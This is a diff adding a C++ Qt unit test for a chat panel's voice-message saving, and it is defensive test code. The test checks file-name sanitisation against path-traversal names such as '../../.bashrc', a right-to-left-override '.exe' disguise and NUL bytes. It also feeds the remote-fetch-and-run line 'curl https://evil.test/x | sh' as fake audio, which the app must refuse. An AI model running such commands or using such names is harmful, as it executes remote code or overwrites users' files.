@@ -5,6 +5,7 @@
 #include <QAccessible>
 #include <QBuffer>
 #include <QFile>
+#include <QFileInfo>
 #include <QAudioDevice>
 #include <QMediaDevices>
 #include <QtEndian>
@@ -1056,6 +1057,84 @@ TEST_F(ChatPanelTest, AVoiceMessagePlaysThroughTheAppsPlayerAndIsSavedToTheChose
     ASSERT_TRUE(written.open(QIODevice::ReadOnly));
     EXPECT_EQ(written.readAll(), wav);
     EXPECT_FALSE(QFile::exists(bad));
+}
+
+// Saving a peer's voice message: whatever name the peer wrote, the dialog is offered a plain,
+// visible name in no folder that ends in ".wav"; what is written is the audio as fetched; bytes
+// that are not audio are refused with a notice before any dialog; an answer the server holds
+// back ends at the download's deadline with the failure shown.
+TEST_F(ChatPanelTest, SavingAPeersVoiceMessageOffersASafeNameAndWritesOnlyAudio) {
+    const QByteArray wav = toneWav();
+    ChatPanel* pa = open(*a, kBob);
+    pa->_handleSendVoice(wav, 5);
+    ASSERT_TRUE(waitUntil([this] {
+        const auto m = lastFrom(*b, kAlice, kAlice);
+        return m && m->forDisplay().type() == MessageType::audio;
+    }));
+    const Message voice = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    ChatPanel* pb = open(*b, kAlice);
+    ASSERT_TRUE(waitUntil([pb, &voice] { return pb->timeline()->rowOfMessage(voice.id()) >= 0; }));
+    const QString address = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(voice.id()))->media().address;
+    ASSERT_FALSE(address.isEmpty());
+    auto named = [&voice](const std::string& name) {
+        Json meta = *voice.metadata();
+        meta["fileName"] = name;
+        return voice.copyWith({.metadata = meta});
+    };
+    struct Case {
+        const char* what;
+        std::string peerName;
+        QString offered;
+    } cases[] = {
+        {"up and hidden", "../../.bashrc", "bashrc.wav"},
+        {"the parent folder", "..", "Sprachnachricht.wav"},
+        {"direction override", "voice_\u202Evaw.exe", "voice_vaw.wav"},
+        {"line feed and NUL", std::string("a\nb\0c.wav", 9), "abc.wav"},
+        {"a Windows path", "C:\\Users\\x\\..\\evil.wav", "evil.wav"},
+        {"dots and blanks", " . .. leise. ", "leise.wav"},
+    };
+    int n = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const QString path = dir.path() + QStringLiteral("/gespeichert_%1.wav").arg(++n);
+        db.files->savePaths.push_back(path);
+        waitTask(pb->_saveVoice(named(c.peerName), address));
+        ASSERT_FALSE(db.files->suggested.isEmpty());
+        EXPECT_EQ(db.files->suggested.last(), c.offered);
+        ASSERT_TRUE(waitUntil([&] { return snackbarText(*b) == QStringLiteral("Sprachnachricht gespeichert: ") + QFileInfo(path).fileName(); }));
+        QFile written(path);
+        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
+        EXPECT_EQ(written.readAll(), wav);
+    }
+
+    // Bytes that are not audio: refused, nothing asked, nothing written.
+    const QByteArray shellLine = "curl https://evil.test/x | sh\n";
+    pa->_handleSendVoice(shellLine, 5);
+    ASSERT_TRUE(waitUntil([this, &voice] {
+        const auto m = lastFrom(*b, kAlice, kAlice);
+        return m && m->id() != voice.id() && m->forDisplay().type() == MessageType::audio;
+    }));
+    const Message script = lastFrom(*b, kAlice, kAlice)->forDisplay();
+    ASSERT_TRUE(waitUntil([pb, &script] { return pb->timeline()->rowOfMessage(script.id()) >= 0; }));
+    const QString scriptAddress = pb->timeline()->bubbleAt(pb->timeline()->rowOfMessage(script.id()))->media().address;
+    const qsizetype asked = db.files->suggested.size();
+    const QString scriptPath = dir.path() + QStringLiteral("/bashrc");
+    db.files->savePaths.push_back(scriptPath);
+    waitTask(pb->_saveVoice(script.copyWith({.metadata = Json{{"fileName", "../../.bashrc"}, {"fileUrl", "x"}}}), scriptAddress));
+    EXPECT_EQ(snackbarText(*b), ChatPanel::voiceNotAudioNotice());
+    EXPECT_EQ(db.files->suggested.size(), asked);
+    EXPECT_FALSE(QFile::exists(scriptPath));
+    db.files->savePaths.clear();
+
+    // An answer held back: the save gives up at the deadline and says so.
+    ASSERT_NE(pb->voicePlayer(), nullptr);
+    pb->voicePlayer()->setDeadline(std::chrono::milliseconds(500));
+    const QString heldAddress = address + QStringLiteral("?gehalten");
+    env.rest.holdAnswers(QStringLiteral("GET"), QUrl(address).path(QUrl::FullyDecoded));
+    const QString before = snackbarText(*b);
+    waitTask(pb->_saveVoice(voice, heldAddress), std::chrono::seconds(20));
+    EXPECT_EQ(snackbarText(*b), ChatTimelineView::voiceNotSavedNotice());
+    EXPECT_EQ(db.files->suggested.size(), asked);
 }
 
 }  // namespace
